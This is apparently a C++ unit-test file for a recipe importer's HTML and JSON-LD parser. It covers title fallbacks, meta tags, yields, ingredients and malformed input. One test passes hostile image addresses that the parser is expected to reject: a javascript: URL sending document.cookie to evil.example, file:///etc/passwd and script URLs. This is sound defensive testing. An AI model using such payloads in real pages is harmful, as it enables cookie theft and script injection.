/*
 * Tests the offline side of RecipeImporter: parse, which turns HTML and its page address into a
 * RecipeDraft, and metaTags and pageTitle, which read the meta-tag table and the title element. No
 * network is used; pages are built from small helpers around a head, a body and JSON-LD script
 * blocks. The cases fix the order of sources for each field (a JSON-LD Recipe, then meta tags,
 * then the title element or the host) and which image and source addresses are kept. They also
 * cover the shapes of yield and ingredients, refusal of pages without any title, and very large or
 * malformed input.
 */
#include "cuvo/model/RecipeImportError.h"
#include "cuvo/web/RecipeImporter.h"
#include "support/TestSupport.h"

#include <fstream>
#include <gtest/gtest.h>
#include <optional>
#include <sstream>
#include <string>
#include <vector>

using namespace cuvo;

namespace {

// Dereferences the parse result, so only valid addresses may be passed.
platform::Url address(const std::string& text) {
    return *platform::Url::parse(text);
}

std::string page(const std::string& head, const std::string& body = "") {
    return "<!DOCTYPE html><html><head>" + head + "</head><body>" + body + "</body></html>";
}

std::string script(const std::string& json) {
    return "<script type=\"application/ld+json\">" + json + "</script>";
}

// True only when parse throws RecipeImportError of kind noRecipeFound; a successful parse or
// another kind gives false, and other exception types propagate.
bool refuses(const std::string& html, const std::string& url = "https://example.org/p") {
    try {
        web::RecipeImporter::parse(html, address(url));
        return false;
    } catch (const model::RecipeImportError& error) {
        return error.kind() == model::RecipeImportError::Kind::noRecipeFound;
    }
}

TEST(Parse, ReadsACompleteRecipe) {
    std::string html =
        page("<title>Pancakes | Example Kitchen</title>"
             "<meta property=\"og:title\" content=\"Not used\">" +
             script(R"({"@context":"https://schema.org","@type":"Recipe","name":"Pancakes",
            "description":"<p>Light and fluffy.</p><p>Ready in minutes.</p>",
            "author":[{"@type":"Person","name":"Ann Example"},{"@type":"Person","name":"Bo"}],
            "publisher":{"@type":"Organization","name":"Example Kitchen"},
            "image":["/img/pancakes.jpg"],
            "recipeYield":["4","4 servings"],
            "prepTime":"PT10M","cookTime":"PT20M","totalTime":"PT30M",
            "recipeIngredient":["200 g flour\n2 eggs","300 ml milk"],
            "recipeInstructions":[{"@type":"HowToStep","text":"Whisk."},{"@type":"HowToStep","text":"Fry."}]})"));
    model::RecipeDraft draft =
        web::RecipeImporter::parse(html, address("https://www.example.org/pancakes"));
    EXPECT_EQ(draft.title, "Pancakes");
    // The two HTML paragraphs of the description are joined into one line with a space.
    EXPECT_EQ(draft.summary, "Light and fluffy. Ready in minutes.");
    // The author list is joined with a comma and a space.
    EXPECT_EQ(draft.author, "Ann Example, Bo");
    EXPECT_EQ(draft.publisher, "Example Kitchen");
    EXPECT_EQ(draft.sourceURL, address("https://www.example.org/pancakes"));
    ASSERT_TRUE(draft.imageURL);
    // The relative image path is resolved against the page address, www included.
    EXPECT_EQ(draft.imageURL->absoluteString(), "https://www.example.org/img/pancakes.jpg");
    // parse only finds the image address and leaves imageData empty.
    EXPECT_FALSE(draft.imageData);
    // From ["4","4 servings"] the entry with words is chosen over the bare number.
    EXPECT_EQ(draft.yield, "4 servings");
    // ISO 8601 durations: PT10M gives 10 minutes.
    EXPECT_EQ(draft.prepMinutes, 10);
    EXPECT_EQ(draft.cookMinutes, 20);
    EXPECT_EQ(draft.totalMinutes, 30);
    // The first ingredient holds a newline and is split, so two entries become three.
    EXPECT_EQ(draft.ingredients,
              (std::vector<std::string>{"200 g flour", "2 eggs", "300 ml milk"}));
    ASSERT_EQ(draft.steps.size(), 2u);
    EXPECT_EQ(draft.steps[1].paragraphs, std::vector<std::string>{"Fry."});
    EXPECT_TRUE(draft.isComplete());
}

TEST(Parse, FallsBackOnMetaTagsTitleAndAddress) {
    std::string html = page("<title>Ignored</title>"
                            "<meta property=\"og:title\" content=\"Soup &amp; Bread\">"
                            "<meta property=\"og:description\" content=\"Warm.\">"
                            "<meta name=\"description\" content=\"Not used.\">"
                            "<meta property=\"og:site_name\" content=\"Soup Site\">"
                            "<meta property=\"og:image\" content=\"/soup.jpg\">"
                            "<meta property=\"og:image\" content=\"/second.jpg\">");
    model::RecipeDraft draft =
        web::RecipeImporter::parse(html, address("https://www.soup.example/a/b"));
    // og:title wins over the title element, and its &amp; is decoded.
    EXPECT_EQ(draft.title, "Soup & Bread");
    EXPECT_EQ(draft.summary, "Warm.");
    EXPECT_EQ(draft.publisher, "Soup Site");
    ASSERT_TRUE(draft.imageURL);
    // Only the first of the two og:image tags is used.
    EXPECT_EQ(draft.imageURL->absoluteString(), "https://www.soup.example/soup.jpg");
    EXPECT_TRUE(draft.ingredients.empty());
    EXPECT_TRUE(draft.steps.empty());
    // Titled but without ingredients or steps, so the draft is incomplete.
    EXPECT_FALSE(draft.isComplete());
}

TEST(Parse, FieldFallbacks) {
    struct Case {
        std::string name;
        std::string head;
        std::string url;
        std::string title, summary, publisher;
    };
    const Case cases[] = {
        {"title element when no og:title", "<title>\n  Plain   Title \n</title>",
         "https://www.host.example/x", "Plain Title", "", "host.example"},
        {"empty og:site_name lets the host through",
         "<title>T</title><meta property=\"og:site_name\" content=\"\">",
         "https://www.host.example/", "T", "", "host.example"},
        {"www. is removed once and case-sensitively", "<title>T</title>",
         "https://www.www.host.example/", "T", "", "www.host.example"},
        {"WWW. stays", "<title>T</title>", "https://WWW.host.example/", "T", "",
         "WWW.host.example"},
        {"description when no og:description",
         "<title>T</title><meta name=\"description\" content=\"Desc &amp; more\">",
         "https://h.example/", "T", "Desc & more", "h.example"},
        {"an empty og:description ends the search",
         "<title>T</title><meta property=\"og:description\" content=\"\">"
         "<meta name=\"description\" content=\"hidden\">",
         "https://h.example/", "T", "", "h.example"},
        {"capital attribute names and mixed-case keys",
         "<META PROPERTY=\"OG:Title\" CONTENT='Mixed'><title>No</title>", "https://h.example/",
         "Mixed", "", "h.example"},
        {"name used when there is no property", "<meta name=\"og:title\" content=\"By name\">",
         "https://h.example/", "By name", "", "h.example"},
        {"the first tag of a key wins",
         "<meta property=\"og:title\" content=\"First\"><meta property=\"og:title\" "
         "content=\"Second\">",
         "https://h.example/", "First", "", "h.example"},
        {"a multi-line recipe description becomes one line",
         script(R"({"@type":"Recipe","name":"R","description":"one<br>two\nthree"})"),
         "https://h.example/", "R", "one two three", "h.example"},
        {"recipe publisher wins over og:site_name",
         script(R"({"@type":"Recipe","name":"R","publisher":"Pub"})") +
             "<meta property=\"og:site_name\" content=\"Site\">",
         "https://h.example/", "R", "", "Pub"},
        {"an empty recipe name falls back",
         script(R"({"@type":"Recipe","name":""})") + "<title>From title</title>",
         "https://h.example/", "From title", "", "h.example"},
        {"the first recipe among the blocks",
         script(R"({"@type":"Organization","name":"Org"})") +
             script(R"({"@type":"Recipe","name":"Second"})") +
             script(R"({"@type":"Recipe","name":"Third"})"),
         "https://h.example/", "Second", "", "h.example"},
        {"a file address has no host", "<title>T</title>", "file:///tmp/page.html", "T", "", ""},
    };
    for (const auto& c : cases) {
        // Every case must parse; a case without any title would throw here instead of failing an
        // expectation.
        model::RecipeDraft draft = web::RecipeImporter::parse(page(c.head), address(c.url));
        EXPECT_EQ(draft.title, c.title) << c.name;
        EXPECT_EQ(draft.summary, c.summary) << c.name;
        EXPECT_EQ(draft.publisher, c.publisher) << c.name;
    }
}

TEST(Parse, KeepsOnlyWebAddressesAndTheRestOfTheRecipe) {
    struct Case {
        const char* name;
        std::string head;
        std::string url;
        std::optional<std::string> image;
        std::optional<std::string> source;
    };
    const std::string https = "https://h.example/pie";
    // Every case carries the same name, ingredient and step, so the loop can also check that
    // dropping an address keeps the rest of the recipe; fields must begin with a comma.
    auto recipe = [](const std::string& fields) {
        return script(R"({"@type":"Recipe","name":"Pie","recipeIngredient":["1 apple"],)"
                      R"("recipeInstructions":"Bake.")" +
                      fields + "}");
    };
    auto ogImage = [](const std::string& content) {
        return "<meta property=\"og:image\" content=\"" + content + "\">";
    };
    // Only http and https addresses with a host survive as imageURL. A dropped recipe image falls
    // back to og:image under the same rule, the recipe's own url fields never set sourceURL, and a
    // page read from a file keeps neither address.
    const Case cases[] = {
        {"a local file", recipe(R"(,"image":"file:///etc/passwd")"), https, std::nullopt, https},
        {"a script",
         recipe(R"x(,"image":"javascript:fetch('https://evil.example/?c='+document.cookie)")x"),
         https, std::nullopt, https},
        {"a script in capitals, written as an entity",
         recipe(R"x(,"image":{"url":"&#74;AVASCRIPT:alert(1)"})x"), https, std::nullopt, https},
        {"inline data", recipe(R"(,"image":"data:image/svg+xml;base64,PHN2Zz4=")"), https,
         std::nullopt, https},
        {"a web scheme without a host", recipe(R"(,"image":"https:evil.jpg")"), https, std::nullopt,
         https},
        {"another scheme", recipe(R"(,"image":"ftp://h.example/pie.jpg")"), https, std::nullopt,
         https},
        {"a list goes on to its web address",
         recipe(
             R"(,"image":["data:image/gif;base64,R0lGODlh",{"url":"file:///x.jpg"},"/pie.jpg"])"),
         https, "https://h.example/pie.jpg", https},
        {"og:image stands in for a recipe image that is dropped",
         recipe(R"(,"image":"file:///etc/passwd")") + ogImage("https://cdn.example/og.jpg"), https,
         "https://cdn.example/og.jpg", https},
        {"og:image is dropped too", recipe("") + ogImage("javascript:alert(1)"), https,
         std::nullopt, https},
        {"the recipe's own address never becomes the source",
         recipe(R"x(,"url":"javascript:alert(1)","mainEntityOfPage":"file:///etc/passwd")x"), https,
         std::nullopt, https},
        {"a relative address resolved against an http page stays",
         recipe(R"(,"image":"img/pie.jpg")"), "http://h.example/recipes/pie",
         "http://h.example/recipes/img/pie.jpg", "http://h.example/recipes/pie"},
        {"a scheme-relative address takes the page's",
         recipe(R"(,"image":"//cdn.example/pie.jpg")"), https, "https://cdn.example/pie.jpg",
         https},
        {"a page read from a file keeps no address", recipe(R"(,"image":"/pie.jpg")"),
         "file:///tmp/pie.html", std::nullopt, std::nullopt},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const model::RecipeDraft draft = web::RecipeImporter::parse(page(c.head), address(c.url));
        // Compared as strings, with nullopt meaning the address was dropped.
        EXPECT_EQ(draft.imageURL ? std::optional(draft.imageURL->absoluteString()) : std::nullopt,
                  c.image);
        EXPECT_EQ(draft.sourceURL ? std::optional(draft.sourceURL->absoluteString()) : std::nullopt,
                  c.source);
        EXPECT_EQ(draft.title, "Pie");
        EXPECT_EQ(draft.ingredients, std::vector<std::string>{"1 apple"});
        EXPECT_EQ(draft.steps.size(), 1u);
    }
}

TEST(Parse, YieldAndIngredientShapes) {
    struct Case {
        std::string recipeFields;
        std::string yield;
        std::vector<std::string> ingredients;
    };
    // In a list the expected pick is the first entry that is not a bare number, otherwise the
    // first entry, and a number becomes its text. A recipeYield or recipeIngredient that is
    // present, even null or empty, stops the fallback to yield or ingredients. Newlines and <br>
    // split ingredients, and empty pieces are dropped.
    const Case cases[] = {
        {R"("recipeYield":["4","4 servings"])", "4 servings", {}},
        {R"("recipeYield":["Makes 12","12"])", "Makes 12", {}},
        {R"("recipeYield":4)", "4", {}},
        {R"("recipeYield":["6","8"])", "6", {}},
        {R"("yield":"2 loaves")", "2 loaves", {}},
        {R"("recipeYield":null,"yield":"unused")", "", {}},
        {R"("recipeIngredient":["a\nb","<br>c"])", "", {"a", "b", "c"}},
        {R"("ingredients":"x<br>y")", "", {"x", "y"}},
        {R"("recipeIngredient":[],"ingredients":["unused"])", "", {}},
    };
    for (const auto& c : cases) {
        std::string html = page(script(R"({"@type":"Recipe","name":"R",)" + c.recipeFields + "}"));
        model::RecipeDraft draft = web::RecipeImporter::parse(html, address("https://h.example/"));
        EXPECT_EQ(draft.yield, c.yield) << c.recipeFields;
        EXPECT_EQ(draft.ingredients, c.ingredients) << c.recipeFields;
    }
}

TEST(Parse, RefusesPagesWithoutTitle) {
    // Empty input has no title of any kind.
    EXPECT_TRUE(refuses(""));
    EXPECT_TRUE(refuses(page("<title>  \t </title>")));
    // A title made only of markup counts as empty.
    EXPECT_TRUE(refuses(page("<title><b></b></title>")));
    EXPECT_TRUE(refuses(page("", "<h1>Just a heading</h1>")));
    // An empty og:title hides the title element.
    EXPECT_TRUE(refuses(page("<meta property=\"og:title\" content=\"\"><title>Hidden</title>")));
    // A Recipe block with ingredients but no name, and no other title, is still refused.
    EXPECT_TRUE(refuses(page(script(R"({"@type":"Recipe","recipeIngredient":["x"]})"))));
    // Only the first title element counts.
    EXPECT_TRUE(refuses(page("<title></title><title>Second</title>")));
}

TEST(Parse, HostilePagesEndWithoutCrash) {
    const platform::Url url = address("https://example.org/p");
    // 10000 nested brackets around the recipe; the title must come from the title element, so the
    // deep block gives no name.
    std::string deep =
        std::string(10000, '[') + R"({"@type":"Recipe","name":"Deep"})" + std::string(10000, ']');
    std::string wide = R"({"@type":"Recipe","name":"Wide","recipeIngredient":[)";
    // Each appended element is 31 characters, so about 8,000,000 / 31 ≈ 258,000 ingredients, above
    // the 200,000 checked below.
    while (wide.size() < 8'000'000)
        wide += R"("<b>1 cup</b> &amp; more <<<<",)";
    wide += R"("last"]})";
    std::string tagSoup;
    // About 20 MB of tags that never close; the parse must end and refuse it for want of a title.
    while (tagSoup.size() < 20'000'000)
        tagSoup += "<meta aaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaa <title <script application/ld+json <";

    EXPECT_EQ(web::RecipeImporter::parse(page("<title>Fallback</title>" + script(deep)), url).title,
              "Fallback");
    model::RecipeDraft draft = web::RecipeImporter::parse(page(script(wide)), url);
    EXPECT_EQ(draft.title, "Wide");
    EXPECT_GT(draft.ingredients.size(), 200'000u);
    // Tags are stripped and the entity decoded, but the unmatched < signs stay as text.
    EXPECT_EQ(draft.ingredients.front(), "1 cup & more <<<<");
    EXPECT_TRUE(refuses(tagSoup));
}

TEST(MetaTags, ReadsAttributesAsBrowsersDo) {
    // Keys come from property or name and are lowercased; values keep their case and are
    // entity-decoded.
    auto table = web::RecipeImporter::metaTags(
        "<meta property=\"og:url\" content=\"https://x.example/?a=1&amp;b=2&copy=3\">"
        "<meta name = 'Twitter:Card' content = 'Summary Large'>"
        "<meta property=og:type content=\"unquoted property\">"
        "<meta property=og:title content=Plum-Cake>"
        "<meta content=\"no key\">"
        "<meta name=\"no-content\">"
        "<meta name=\"first\" name=\"later\" content=\"the first name wins\">"
        "<meta charset=\"utf-8\">"
        "<metadata name=\"not-meta\" content=\"x\">"
        "<meta name=\"quotes\" content='say \"cheese\"' content=\"second\">"
        "<meta\nname=\"multi\"\ncontent=\"line\">"
        "<meta name=\"entities\" content=\"Cr&egrave;me br&ucirc;l&eacute;e &rarr; &euro;3\">");
    // &copy=3 stays literal: in an attribute, HTML leaves a named reference without a semicolon
    // undecoded when = follows it.
    EXPECT_EQ(table["og:url"], "https://x.example/?a=1&b=2&copy=3");
    EXPECT_EQ(table["twitter:card"], "Summary Large");
    EXPECT_EQ(table["og:type"], "unquoted property");
    EXPECT_EQ(table["og:title"], "Plum-Cake");
    // A tag lacking a key or lacking content adds nothing.
    EXPECT_FALSE(table.contains("no-content"));
    // With a repeated attribute only the first counts, for name as for content.
    EXPECT_EQ(table["first"], "the first name wins");
    EXPECT_FALSE(table.contains("later"));
    EXPECT_FALSE(table.contains("not-meta"));
    EXPECT_EQ(table["quotes"], "say \"cheese\"");
    EXPECT_EQ(table["multi"], "line");
    EXPECT_EQ(table["entities"], "Cr\u00E8me br\u00FBl\u00E9e \u2192 \u20AC3");
    // Eight keys: og:url, twitter:card, og:type, og:title, first, quotes, multi and entities; the
    // charset tag, the tags without key or content and <metadata> add none.
    EXPECT_EQ(table.size(), 8u);
}

TEST(Parse, UnquotedMetaTagsGiveTheTitle) {
    const model::RecipeDraft draft = web::RecipeImporter::parse(
        page("<title>Site name</title><meta property=og:title content=Plum-Cake>"),
        address("https://h.example/"));
    EXPECT_EQ(draft.title, "Plum-Cake");
}

TEST(PageTitle, FirstTitleElementAsWritten) {
    // pageTitle returns the text with entities decoded but tags and the newline kept, unlike the
    // collapsed title parse produces.
    EXPECT_EQ(web::RecipeImporter::pageTitle(
                  "<TITLE lang=en>A &amp; B\n<i>c</i></TITLE><title>x</title>"),
              "A & B\n<i>c</i>");
    EXPECT_EQ(web::RecipeImporter::pageTitle("<title></title>"), "");
    // An unclosed title runs to the end of the input.
    EXPECT_EQ(web::RecipeImporter::pageTitle("<title>unclosed"), "unclosed");
    EXPECT_EQ(web::RecipeImporter::pageTitle("no title"), std::nullopt);
    // <titles> is no title element, and a stray closing tag does not make one.
    EXPECT_EQ(web::RecipeImporter::pageTitle("<titles>odd</titles></title>"), std::nullopt);
    // A title inside svg is skipped in favour of the page's own.
    EXPECT_EQ(web::RecipeImporter::pageTitle("<svg><title>Icon</title></svg><title>Page</title>"),
              "Page");
    // A title element found in the body still counts.
    EXPECT_EQ(web::RecipeImporter::pageTitle("<body><p>x<title>Late</title>"), "Late");
}

TEST(Parse, ExamplePageIsComplete) {
    // The examples folder is three levels above the fixture folder; the test depends on that
    // layout.
    std::ifstream file(testing_support::fixturePath("").parent_path().parent_path().parent_path() /
                       "examples" / "lemon-tart.html");
    ASSERT_TRUE(file);
    std::stringstream html;
    html << file.rdbuf();
    model::RecipeDraft draft =
        web::RecipeImporter::parse(html.str(), address("https://example.org/recipes/lemon-tart"));
    EXPECT_EQ(draft.title, "Lemon Tart");
    EXPECT_TRUE(draft.isComplete());
    EXPECT_TRUE(draft.imageURL);
    EXPECT_TRUE(draft.totalMinutes);
}

} // namespace
